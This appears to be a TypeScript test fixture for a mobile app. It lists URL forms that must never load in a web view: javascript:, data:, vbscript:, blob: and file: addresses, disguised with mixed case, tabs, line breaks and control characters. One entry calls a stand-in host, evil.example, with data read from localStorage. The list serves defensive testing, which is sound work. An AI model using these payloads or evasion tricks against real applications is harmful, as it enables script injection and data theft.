/**
 * Addresses that are content rather than a page, each written the ways a page
 * or a link can disguise it. No web view ever loads one and the device is never
 * handed one: every entry that takes an address is tested against the list.
 */
export const CONTENT_ADDRESSES: readonly (readonly [string, string])[] = [
  ['script', 'javascript:fetch("https://evil.example/?k="+localStorage.length)'],
  ['script in mixed case', 'JavaScript:alert(document.domain)'],
  ['script dressed as an address', 'javascript://shop.example/%0Aalert(document.domain)'],
  ['script after a tab', '\tjavascript:alert(1)'],
  ['script after a line break', '\njavascript:alert(1)'],
  ['script after control characters and a space', '\u0000\u001f javascript:alert(1)'],
  ['script with a tab inside its scheme', 'java\tscript:alert(1)'],
  ['script with a line break inside its scheme', 'JAVA\r\nSCRIPT:alert(1)'],
  ['an inline document', 'data:text/html,<script>alert(document.domain)</script>'],
  [
    'an inline document in upper case',
    'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  ],
  ['old script', 'vbscript:msgbox(1)'],
  ['a document made by a page', 'blob:https://shop.example/0b7c8a6e-3b8f-4c3e-9d1a-6a3f0f7c2e11'],
  ['a file of the device', 'file:///data/data/com.velmora.app319/shared_prefs/user.xml'],
];
